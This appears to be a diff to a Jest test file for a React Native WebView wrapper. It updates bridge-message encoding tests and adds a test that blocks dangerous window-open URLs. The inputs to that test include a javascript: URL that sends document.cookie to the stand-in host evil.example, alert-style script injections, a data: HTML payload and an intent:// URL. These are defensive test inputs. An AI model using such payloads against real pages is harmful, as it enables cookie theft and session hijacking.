@@ -2,50 +2,8 @@ import { act, render, screen } from '@testing-library/react-native';
 import { Commands } from 'react-native-webview/src/RNCWebViewNativeComponent';
 
 import type { ScriptMessage, WebViewCallbacks, WebViewController } from '../ports/web-view';
-import { PAGE_BRIDGE } from '../ports/web-view';
-import {
-  BRIDGE_PRELUDE,
-  NativeWebView,
-  decodeBridgeMessage,
-  loadErrorTypeName,
-} from './react-native-webview';
-
-function runPrelude(times: number) {
-  const posted: string[] = [];
-  const events: string[] = [];
-  const window: Record<string, unknown> = {
-    ReactNativeWebView: { postMessage: (data: string) => posted.push(data) },
-    dispatchEvent: (event: { type: string }) => events.push(event.type),
-  };
-  class Event {
-    constructor(readonly type: string) {}
-  }
-  for (let i = 0; i < times; i += 1) new Function('window', 'Event', BRIDGE_PRELUDE)(window, Event);
-  const bridge = window[PAGE_BRIDGE.object] as Record<string, (...args: unknown[]) => void>;
-  return { posted, events, bridge };
-}
-
-describe('the page-side bridge', () => {
-  it('delivers the handler name and arguments as one JSON string, and is ready once', () => {
-    const { posted, events, bridge } = runPrelude(2);
-
-    bridge[PAGE_BRIDGE.deliver]?.('appInterface', 'login|abc', 2);
-
-    expect(posted).toEqual(['{"handler":"appInterface","args":["login|abc",2]}']);
-    expect(events).toEqual([PAGE_BRIDGE.readyEvent]);
-  });
-
-  test.each([
-    ['{"handler":"appInterface","args":["x"]}', { handler: 'appInterface', args: ['x'] }],
-    ['["appInterface"]', null],
-    ['{"handler":"appInterface","args":"x"}', null],
-    ['{"handler":1,"args":[]}', null],
-    ['null', null],
-    ['login', null],
-  ])('decodes %s', (data, message) => {
-    expect(decodeBridgeMessage(data)).toEqual(message);
-  });
-});
+import { NativeWebView, loadErrorTypeName } from './react-native-webview';
+import { BRIDGE_PRELUDE } from './webview-bridge';
 
 test.each([
   [-2, '', 'HOST_LOOKUP'],
@@ -110,14 +68,14 @@ describe('NativeWebView', () => {
 
     props().onMessage({
       nativeEvent: {
-        data: '{"handler":"appInterface","args":["authenticated"]}',
+        data: 'pavoreno-bridge/1:s12:appInterfaceauthenticated',
         url: 'https://tracking.example.com',
       },
     });
     props().onMessage({
       nativeEvent: { data: '["authenticated"]', url: 'https://tracking.example.com' },
     });
-    props().onMessage({ nativeEvent: { data: '{"handler":"other","args":[]}', url: 'null' } });
+    props().onMessage({ nativeEvent: { data: 'pavoreno-bridge/1:j5:other[]', url: 'null' } });
 
     expect(received).toEqual([
       { args: ['authenticated'], senderOrigin: 'https://tracking.example.com' },
@@ -173,6 +131,14 @@ describe('NativeWebView', () => {
     );
     expect(props().source).toBe(first);
   });
+  it("hands the library's render-process-gone event on", () => {
+    const { props, callbacks } = setUp();
+    let gone = 0;
+    callbacks.onRenderProcessGone = () => (gone += 1);
+    props().onRenderProcessGone({ nativeEvent: { didCrash: false } });
+    expect(gone).toBe(1);
+  });
+
   it('keeps the page unzoomable and lets no window open by itself', () => {
     const { props } = setUp();
     expect(props()).toMatchObject({
@@ -201,6 +167,19 @@ describe('NativeWebView', () => {
     expect(jest.mocked(Commands.loadUrl).mock.calls.map((call) => call[1])).toEqual(
       loads ? ['https://tracking.example.com/help'] : [],
     );
+  });
+
+  test.each([
+    'javascript://tracking.example.com/%0Afetch("https://evil.example/?"+document.cookie)',
+    'JavaScript:alert(1)',
+    'data:text/html,<script>alert(1)</script>',
+    'intent://tracking.example.com/#Intent;scheme=https;end',
+    'com.qx.pavoreno://tracking.example.com/account',
+  ])('never loads a window request for %s, even when the policy allows it', (url) => {
+    const { props } = setUp(() => 'allow');
+    jest.mocked(Commands.loadUrl).mockClear();
+    props().onOpenWindow({ nativeEvent: { targetUrl: url } });
+    expect(Commands.loadUrl).not.toHaveBeenCalled();
   });
 
   it('keeps a window request from loading when the policy throws', () => {
